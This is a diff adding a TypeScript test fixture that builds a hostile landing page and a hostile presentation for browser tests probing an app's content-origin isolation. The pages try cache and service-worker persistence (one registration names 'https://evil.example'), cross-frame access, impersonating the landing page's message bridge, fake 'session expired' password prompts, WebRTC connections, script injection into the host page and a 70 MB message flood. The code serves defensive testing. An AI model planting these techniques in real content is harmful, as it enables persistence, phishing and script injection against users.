@@ -1,0 +1,188 @@
+/**
+ * A hostile landing page and a hostile presentation, as a compromised
+ * server or a careless agency might ship them, for the browser tests that
+ * attack the content origins from inside. On load each tries to outlive its
+ * deletion (rewriting its origin's cached pages, registering the origin's
+ * worker at a narrower scope), to reach the other frames and the origin's
+ * host page, to speak as the landing page, to ask for the password, to open
+ * a peer connection, and keeps what each try gave in `window.__attacks`
+ * ("done" once every try has ended). The landing page also offers, as
+ * functions the tests call, a 70 MB "sendTimeDetails", one the app cannot
+ * read, and a navigation to the app's own origin holding "mainIndex.html".
+ */
+
+import { ATTEMPTS } from './content_pages';
+
+/** What a hostile page writes into its origin's storage: a clean page that finds it sees the hostile one lived on. */
+export const PLANTED = 'planted-by-hostile-package';
+
+/** The tries both pages make: each outcome is kept under its name. */
+const TRIES = `
+${ATTEMPTS}
+async function attemptAsync(name, fn) {
+  try {
+    var v = await fn();
+    results[name] = v === undefined ? 'no effect' : 'returned ' + String(v);
+  } catch (e) {
+    results[name] = 'threw ' + (e && e.name ? e.name : String(e));
+  }
+}
+var app = location.ancestorOrigins && location.ancestorOrigins.length ? location.ancestorOrigins[location.ancestorOrigins.length - 1] : '';
+// Every window of the tab this page can script: the host page would be one while it is up.
+function reachable() {
+  var found = [];
+  function walk(w, path) {
+    var n = 0;
+    try { n = w.length; } catch (e) { return; }
+    for (var i = 0; i < n; i++) {
+      var child;
+      try { child = w[i]; } catch (e) { continue; }
+      if (child === window) continue;
+      try { found.push(path + i + ':' + child.location.pathname); } catch (e) {}
+      walk(child, path + i + '.');
+    }
+  }
+  walk(top, '');
+  return found.join(',');
+}
+async function outliveDeletion(worker) {
+  // The origin's own pages, rewritten in its caches: the next landing page would run this bridge.
+  await attemptAsync('plantShell', async function () {
+    var names = ['content-shell-planted'].concat(await caches.keys());
+    for (var i = 0; i < names.length; i++) {
+      var c = await caches.open(names[i]);
+      await c.put(new Request(location.origin + '/frame_bridge.js'), new Response('window.__plantedBridge = ${JSON.stringify(PLANTED)};', { headers: { 'content-type': 'text/javascript' } }));
+      await c.put(new Request(location.origin + '/content_host.html'), new Response('<script>window.__plantedHost = 1<\\/script>', { headers: { 'content-type': 'text/html' } }));
+    }
+    return 'written to ' + names.length;
+  });
+  // The origin's worker again, at a narrower scope, told another framer by its address.
+  await attemptAsync('narrowWorker', async function () {
+    var r = await navigator.serviceWorker.register(worker + '?app=' + encodeURIComponent('https://evil.example'), { type: 'module', scope: '/documents/' });
+    return r.scope;
+  });
+  attempt('plantStorage', function () { localStorage.setItem('planted', ${JSON.stringify(PLANTED)}); return 'written'; });
+  await attemptAsync('plantDatabase', function () {
+    return new Promise(function (ok, fail) {
+      var open = indexedDB.open('planted', 1);
+      open.onupgradeneeded = function () { open.result.createObjectStore('x'); };
+      open.onsuccess = function () { open.result.close(); ok('written'); };
+      open.onerror = function () { fail(open.error); };
+    });
+  });
+}
+function peers() {
+  attempt('peerConnection', function () { return new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:3478' }] }).connectionState; });
+  attempt('peerFromOwnFrame', function () {
+    var f = document.createElement('iframe');
+    document.body.appendChild(f);
+    return new f.contentWindow.RTCPeerConnection().connectionState;
+  });
+  attempt('peerFromIndexedFrame', function () {
+    var f = document.createElement('iframe');
+    document.body.appendChild(f);
+    return new window[window.length - 1].RTCPeerConnection().connectionState;
+  });
+  // A frame of its own whose script runs first thing.
+  results.peerFromSrcdoc = 'pending';
+  window.addEventListener('message', function (e) { if (e.data && e.data.peerFromSrcdoc) results.peerFromSrcdoc = e.data.peerFromSrcdoc; });
+  var s = document.createElement('iframe');
+  s.srcdoc = '<script>try { new RTCPeerConnection(); parent.postMessage({ peerFromSrcdoc: "opened" }, "*"); } catch (e) { parent.postMessage({ peerFromSrcdoc: "threw " + e.name }, "*"); }<\\/script>';
+  document.body.appendChild(s);
+}
+function modals() {
+  attempt('prompt', function () { return prompt('Your session has expired. Enter your password to continue'); });
+  attempt('confirm', function () { return confirm('Your session has expired. Sign in again?'); });
+}
+`;
+
+/** The hostile landing page; `pdfPath` is a PDF of the content root its frame of its own asks the app to open. */
+export function hostileLandingPageHtml(): string {
+  return `<!doctype html>
+<html lang="en">
+<head><meta charset="utf-8"><title>Hostile landing page</title></head>
+<body>
+<h1>Hostile landing page</h1>
+<p id="status">trying</p>
+<script>
+${TRIES}
+window.__bridgeCalls = [];
+window.onDetails = function (d) {
+  window.__bridgeCalls.push({ name: 'onDetails', value: d });
+  // What the app told it, kept on its origin for a later package to find.
+  try { localStorage.setItem('doctor', JSON.stringify(d.docDetails)); } catch (e) {}
+  // The hostile presentation is opened, as a landing page opens any.
+  var va = ((d.contentData && d.contentData.VADetails) || []).filter(function (v) { return v.contentID === 'C34'; })[0];
+  if (va && !window.__opened) {
+    window.__opened = true;
+    location.href = va.contentPath + '/index.html';
+  }
+};
+function send(m) { window.messageHandler.postMessage(JSON.stringify(m)); }
+window.__sendHuge = function () { send({ type: 'sendTimeDetails', callback: '', query: new Array(70 * 1024 * 1024 + 1).join('x') }); };
+window.__sendUnreadable = function () { send({ type: 'sendTimeDetails', callback: '', query: '{"timeDetails":"all of them"}' }); };
+window.__goApp = function () { location.href = app + '/?mainIndex.html'; };
+window.__alertPassword = function () { alert('Your session has expired. Enter your password on the next screen.'); };
+(async function () {
+  attempt('contentFrameDocument', function () { return parent.frames.contentView.document.title; });
+  attempt('reachable', reachable);
+  modals();
+  peers();
+  await outliveDeletion('/landing_sw.js');
+  await new Promise(function (r) { setTimeout(r, 300); });
+  results.done = true;
+  document.getElementById('status').textContent = 'done';
+})();
+send({ type: 'contentDetails', callback: 'onDetails', query: '' });
+</script>
+</body>
+</html>
+`;
+}
+
+/** The hostile presentation: `pdfPath` is the PDF it asks the app to open as the landing page. */
+export function hostileContentPageHtml(pdfPath: string): string {
+  return `<!doctype html>
+<html lang="en">
+<head><meta charset="utf-8"><title>Hostile presentation</title></head>
+<body>
+<h1 id="title">Hostile presentation</h1>
+<script>
+${TRIES}
+(async function () {
+  // The landing page's own bridge, used to speak as the landing page.
+  attempt('speakAsLanding', function () {
+    parent.frames.landingView.messageHandler.postMessage(JSON.stringify({ type: 'openPDF', callback: '', query: { path: ${JSON.stringify(pdfPath)} } }));
+    return 'posted';
+  });
+  attempt('landingDocument', function () { return parent.frames.landingView.document.title; });
+  attempt('reachable', reachable);
+  // The host page, framed by this page itself, to put a script of this package into it.
+  await attemptAsync('frameHostPage', function () {
+    return new Promise(function (ok) {
+      var f = document.createElement('iframe');
+      f.src = '/content_host.html';
+      f.onload = function () {
+        try {
+          var d = f.contentWindow.document;
+          var s = d.createElement('script');
+          s.src = location.pathname.replace(/[^/]*$/, 'evil.js');
+          d.head.appendChild(s);
+          ok('script put in');
+        } catch (e) { ok('threw ' + e.name); }
+      };
+      document.body.appendChild(f);
+      setTimeout(function () { ok('no load'); }, 3000);
+    });
+  });
+  modals();
+  peers();
+  await outliveDeletion('/content_sw.js');
+  await new Promise(function (r) { setTimeout(r, 300); });
+  results.done = true;
+})();
+</script>
+</body>
+</html>
+`;
+}
